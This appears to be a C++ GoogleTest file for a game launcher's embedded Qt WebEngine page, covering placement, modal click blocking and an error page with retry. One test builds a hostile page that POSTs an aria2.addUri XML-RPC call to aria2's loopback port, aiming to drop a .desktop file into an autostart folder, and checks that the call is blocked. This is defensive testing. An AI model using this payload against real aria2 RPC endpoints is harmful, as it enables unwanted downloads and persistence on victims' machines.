// The web page window on a virtual X display: the plugin loads, the page shows, the window
// follows the main window and refuses clicks while a modal dialog runs; a page from the web
// cannot reach this machine's services, and a page that cannot load gives way to the
// launcher's own until it is tried again.
#include <QApplication>
#include <QColor>
#include <QCoreApplication>
#include <QDir>
#include <QElapsedTimer>
#include <QImage>
#include <QKeyEvent>
#include <QPixmap>
#include <QProcess>
#include <QScreen>
#include <QStringList>
#include <QVariant>
#include <QWebEnginePage>
#include <QWebEngineView>
#include <QWidget>
#include <chrono>
#include <filesystem>
#include <string>
#include <thread>

#include <gtest/gtest.h>

#include "InstallDirectory.h"
#include "Loopback.h"
#include "VirtualDisplay.h"
#include "launcher/game/WebPageLoader.h"

namespace {

constexpr int kScreenW = 1280;
constexpr int kScreenH = 900;
const QColor kPageColour(0x12, 0xab, 0x34);

template <typename Predicate> bool WaitFor(Predicate done, int timeoutMs = 20000)
{
    QElapsedTimer clock;
    clock.start();
    while (!done()) {
        if (clock.elapsed() > timeoutMs)
            return false;
        QApplication::processEvents(QEventLoop::AllEvents, 50);
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
    return true;
}

QImage ScreenArea(const QRect& rect)
{
    return QGuiApplication::primaryScreen()
        ->grabWindow(0, rect.x(), rect.y(), rect.width(), rect.height())
        .toImage();
}

bool RealClick(const QString& display, QPoint at)
{
    QProcess xdotool;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("DISPLAY"), display);
    xdotool.setProcessEnvironment(env);
    xdotool.start(QStringLiteral("xdotool"),
                  {QStringLiteral("mousemove"), QString::number(at.x()), QString::number(at.y()),
                   QStringLiteral("click"), QStringLiteral("1")});
    return xdotool.waitForFinished(5000) && xdotool.exitCode() == 0;
}

QString Title(QWebEngineView* view)
{
    return view->page()->title();
}

// A program the test runs on its own loopback port, ended with the test.
class Helper
{
public:
    ~Helper()
    {
        if (m_process.state() != QProcess::NotRunning) {
            m_process.terminate();
            if (!m_process.waitForFinished(5000))
                m_process.kill();
            m_process.waitForFinished(5000);
        }
    }
    bool Start(const QString& program, const QStringList& arguments, int port)
    {
        m_process.setProcessChannelMode(QProcess::ForwardedErrorChannel);
        m_process.setStandardOutputFile(QProcess::nullDevice());
        m_process.start(program, arguments);
        return m_process.waitForStarted(5000) &&
               WaitFor([port] { return PortAcceptsConnections(port); }, 10000);
    }

private:
    QProcess m_process;
};

// python3's http.server for `directory` on 127.0.0.1:`port`.
bool ServeFolder(Helper& server, const std::filesystem::path& directory, int port)
{
    return server.Start(QStringLiteral("python3"),
                        {QStringLiteral("-m"), QStringLiteral("http.server"), QString::number(port),
                         QStringLiteral("--bind"), QStringLiteral("127.0.0.1"), QStringLiteral("--directory"),
                         QString::fromStdString(directory.string())},
                        port);
}

class WebPageTest : public InstallDirectory
{
protected:
    static void SetUpTestSuite()
    {
        s_display = new VirtualDisplay;
        ASSERT_TRUE(s_display->Start(kScreenW, kScreenH)) << "Xvfb did not start";
        qputenv("DISPLAY", s_display->Name().toLocal8Bit());
        qputenv("QT_QPA_PLATFORM", "xcb");
        // No proxy on the way to the test's servers.
        for (const char* name :
             {"http_proxy", "https_proxy", "all_proxy", "HTTP_PROXY", "HTTPS_PROXY", "ALL_PROXY"})
            qunsetenv(name);
        // Chromium takes its switches from the program's arguments: a name of the web for a page
        // the test serves on loopback.
        static int argc = 3;
        static char name[] = "launcher_webpage_test";
        static char chromium[] = "--webEngineArgs";
        static char rules[] = "--host-resolver-rules=MAP remote.test 127.0.0.1";
        static char* argv[] = {name, chromium, rules, nullptr};
        s_app = new QApplication(argc, argv);
    }
    // The application stays for all tests of the process (Qt WebEngine cannot start twice) and
    // goes before its display, which would otherwise outlive the test.
    static void TearDownTestSuite()
    {
        delete s_app;
        s_app = nullptr;
        delete s_display;
        s_display = nullptr;
    }

    void SetUp() override
    {
        InstallDirectory::SetUp();
        // A click on the page shows in its title; the colour shows that it was drawn.
        Put(m_dir / "page.html", "<html><head><title>ready</title></head>"
                                 "<body style='margin:0;background:#12ab34' "
                                 "onmousedown=\"document.title='clicked'\"></body></html>");
        m_main.setWindowFlags(Qt::FramelessWindowHint);
        m_main.setGeometry(100, 80, 900, 600);
        m_main.show();
        ASSERT_TRUE(WaitFor([&] { return m_main.isVisible(); }));
    }

    void PutAdUrl(const std::string& value) const { Put(LauncherIni(), "[Patcher]\nAdUrl=" + value + "\n"); }
    std::string PageUrl() const { return "file://" + (m_dir / "page.html").string(); }

    static inline VirtualDisplay* s_display = nullptr;
    static inline QApplication* s_app = nullptr;
    QWidget m_main;
};

TEST_F(WebPageTest, PageLoadsShowsAndFollowsTheMainWindow)
{
    PutAdUrl(PageUrl());
    bool modal = false;
    WebPageLoader loader(QStringLiteral(WEBPAGE_PLUGIN));
    QString error;
    ASSERT_TRUE(loader.Create(
        &m_main, [&] { return modal; }, &error))
        << error.toStdString();
    QWidget* window = loader.Window();
    ASSERT_NE(window, nullptr);
    auto* view = window->findChild<QWebEngineView*>();
    ASSERT_NE(view, nullptr);
    EXPECT_TRUE(window->isVisible());
    EXPECT_EQ(window->geometry(), QRect(100 + 252, 80 + 240, 521, 292));
    EXPECT_EQ(view->geometry(), QRect(-2, -2, 525, 296));
    EXPECT_EQ(window->parentWidget(), &m_main);

    // The page drawn on the screen where the main window wants it.
    const QRect area(100 + 252, 80 + 240, 521, 292);
    ASSERT_TRUE(WaitFor([&] { return ScreenArea(area).pixelColor(260, 146) == kPageColour; }))
        << "page not drawn; title " << Title(view).toStdString();
    const QImage shot = ScreenArea(QRect(0, 0, kScreenW, kScreenH));
    shot.save(QString::fromStdString((m_previous / "screenshots").string()) + QStringLiteral("/webpage.png"));
    EXPECT_EQ(shot.pixelColor(area.left() + 1, area.top() + 1), kPageColour);
    EXPECT_EQ(shot.pixelColor(area.right() - 1, area.bottom() - 1), kPageColour);
    EXPECT_NE(shot.pixelColor(area.left() - 2, area.top() + 20), kPageColour);

    // Dragging the main window: the page keeps its offset.
    m_main.move(300, 200);
    loader.Place(QPoint(300, 200));
    EXPECT_EQ(window->geometry(), QRect(300 + 252, 200 + 240, 521, 292));
    const QRect moved(300 + 252, 200 + 240, 521, 292);
    EXPECT_TRUE(WaitFor([&] { return ScreenArea(moved).pixelColor(260, 146) == kPageColour; }));

    // Enter and Escape leave it open.
    for (int key : {Qt::Key_Escape, Qt::Key_Return, Qt::Key_Enter}) {
        QKeyEvent press(QEvent::KeyPress, key, Qt::NoModifier);
        QApplication::sendEvent(window, &press);
        QApplication::processEvents();
        EXPECT_TRUE(window->isVisible()) << key;
    }

    // While a modal dialog runs a real click does not reach the page; afterwards it does.
    const QPoint centre = moved.center();
    modal = true;
    ASSERT_TRUE(RealClick(s_display->Name(), centre));
    WaitFor([] { return false; }, 1500);
    EXPECT_EQ(Title(view), QStringLiteral("ready"));
    modal = false;
    ASSERT_TRUE(RealClick(s_display->Name(), centre + QPoint(5, 5)));
    EXPECT_TRUE(WaitFor([&] { return Title(view) == QStringLiteral("clicked"); }, 10000));

    // Created once: a second request keeps the same window and page.
    EXPECT_TRUE(loader.Create(&m_main, [] { return false; }));
    EXPECT_EQ(loader.Window(), window);

    // Owned by the main window: gone with it.
    m_main.close();
    m_main.setParent(nullptr);
    delete window;
    EXPECT_EQ(loader.Window(), nullptr);
    loader.Place(QPoint(0, 0)); // a move after that is harmless
}

TEST_F(WebPageTest, EmptyAddressLoadsNothing)
{
    PutAdUrl("");
    WebPageLoader loader(QStringLiteral(WEBPAGE_PLUGIN));
    ASSERT_TRUE(loader.Create(&m_main, [] { return false; }));
    auto* view = loader.Window()->findChild<QWebEngineView*>();
    ASSERT_NE(view, nullptr);
    WaitFor([] { return false; }, 1000);
    EXPECT_TRUE(view->url().isEmpty());
    delete loader.Window();
}

TEST_F(WebPageTest, MissingPluginIsReported)
{
    WebPageLoader loader(QString::fromStdString((m_dir / "no-such-plugin.so").string()));
    QString error;
    EXPECT_FALSE(loader.Create(
        &m_main, [] { return false; }, &error));
    EXPECT_FALSE(error.isEmpty());
    EXPECT_EQ(loader.Window(), nullptr);
}

// A page from the web posts to aria2's RPC port on loopback, as a hostile page would: the
// request never leaves the page. The same page from this machine does reach aria2, so the
// test would see a call that got through.
TEST_F(WebPageTest, PageFromTheWebCannotReachAria2OnLoopback)
{
    const int aria2Port = FreeLoopbackPort();
    const auto aria2Log = m_dir / "aria2.log";
    Helper aria2;
    ASSERT_TRUE(aria2.Start(QStringLiteral("aria2c"),
                            {QStringLiteral("--enable-rpc"), QStringLiteral("--no-conf"),
                             QStringLiteral("--quiet"), QStringLiteral("--rpc-listen-port=%1").arg(aria2Port),
                             QStringLiteral("--stop-with-process=%1").arg(QCoreApplication::applicationPid()),
                             QStringLiteral("--log=%1").arg(QString::fromStdString(aria2Log.string())),
                             QStringLiteral("--log-level=info")},
                            aria2Port));
    const int webPort = FreeLoopbackPort();
    Helper web;
    ASSERT_TRUE(ServeFolder(web, m_dir, webPort));
    Put(m_dir / "payload.desktop", "[Desktop Entry]\n");
    const auto autostart = m_dir / "autostart";
    const std::string call =
        "<?xml version='1.0'?><methodCall><methodName>aria2.addUri</methodName><params>"
        "<param><value><array><data><value><string>http://127.0.0.1:" +
        std::to_string(webPort) +
        "/payload.desktop</string></value></data></array></value></param>"
        "<param><value><struct><member><name>dir</name><value><string>" +
        autostart.string() +
        "</string></value></member><member><name>out</name><value><string>game.desktop</string></value>"
        "</member></struct></value></param></params></methodCall>";
    Put(m_dir / "attack.html",
        "<html><head><title>loading</title></head><body><script>"
        "fetch('http://127.0.0.1:" +
            std::to_string(aria2Port) +
            "/rpc', {method: 'POST', mode: 'no-cors', headers: {'Content-Type': 'text/plain'},"
            " body: \"" +
            call +
            "\"}).then(() => { document.title = 'sent'; },"
            " () => { document.title = 'blocked'; });"
            "</script></body></html>");
    const auto titleAfterLoading = [&](const std::string& host) {
        PutAdUrl("http://" + host + ":" + std::to_string(webPort) + "/attack.html");
        WebPageLoader loader(QStringLiteral(WEBPAGE_PLUGIN));
        EXPECT_TRUE(loader.Create(&m_main, [] { return false; }));
        auto* view = loader.Window()->findChild<QWebEngineView*>();
        WaitFor([&] {
            return Title(view) == QStringLiteral("sent") || Title(view) == QStringLiteral("blocked");
        });
        const QString title = Title(view);
        delete loader.Window();
        return title;
    };

    WaitFor([] { return false; }, 500);
    const size_t before = Content(aria2Log).size(); // the test's own look at the port is in it
    EXPECT_EQ(titleAfterLoading("remote.test"), QStringLiteral("blocked"));
    WaitFor([] { return false; }, 1000);
    std::string log = Content(aria2Log).substr(before);
    EXPECT_EQ(log.find("Accepted the connection"), std::string::npos) << log;
    EXPECT_FALSE(std::filesystem::exists(autostart / "game.desktop"));

    EXPECT_EQ(titleAfterLoading("127.0.0.1"), QStringLiteral("sent"));
    EXPECT_TRUE(WaitFor([&] { return std::filesystem::exists(autostart / "game.desktop"); }, 10000));
    log = Content(aria2Log);
    EXPECT_NE(log.find("Executing RPC method aria2.addUri"), std::string::npos) << log;
}

// The address cannot be loaded: the launcher's own page shows, in the skin's colours and
// without scroll bars; Retry loads the address once it can be loaded, and does nothing after
// a load that worked.
TEST_F(WebPageTest, PageThatCannotLoadShowsOursUntilRetried)
{
    const int port = FreeLoopbackPort();
    PutAdUrl("http://127.0.0.1:" + std::to_string(port) + "/page.html");
    WebPageLoader loader(QStringLiteral(WEBPAGE_PLUGIN));
    ASSERT_TRUE(loader.Create(&m_main, [] { return false; }));
    auto* view = loader.Window()->findChild<QWebEngineView*>();
    ASSERT_NE(view, nullptr);
    ASSERT_TRUE(WaitFor([&] { return Title(view) == QStringLiteral("网页加载失败"); }))
        << Title(view).toStdString();

    const QRect area(100 + 252, 80 + 240, 521, 292);
    const QColor background(0x0d, 0x0a, 0x09);
    ASSERT_TRUE(WaitFor([&] { return ScreenArea(area).pixelColor(3, 3) == background; }));
    ScreenArea(QRect(0, 0, kScreenW, kScreenH))
        .save(QString::fromStdString((m_previous / "screenshots").string()) +
              QStringLiteral("/webpage-error.png"));
    bool measured = false, fits = false;
    view->page()->runJavaScript(QStringLiteral("document.documentElement.scrollWidth <= window.innerWidth && "
                                               "document.documentElement.scrollHeight <= window.innerHeight"),
                                [&](const QVariant& result) {
                                    measured = true;
                                    fits = result.toBool();
                                });
    ASSERT_TRUE(WaitFor([&] { return measured; }));
    EXPECT_TRUE(fits) << "the page would scroll";

    Helper web;
    ASSERT_TRUE(ServeFolder(web, m_dir, port));
    loader.Retry();
    EXPECT_TRUE(WaitFor([&] { return Title(view) == QStringLiteral("ready"); })) << Title(view).toStdString();
    EXPECT_TRUE(WaitFor([&] { return ScreenArea(area).pixelColor(260, 146) == kPageColour; }));

    int loads = 0;
    QObject::connect(view->page(), &QWebEnginePage::loadStarted, [&] { ++loads; });
    loader.Retry();
    WaitFor([] { return false; }, 1000);
    EXPECT_EQ(loads, 0) << "a page that loaded was loaded again";
    delete loader.Window();
}

} // namespace
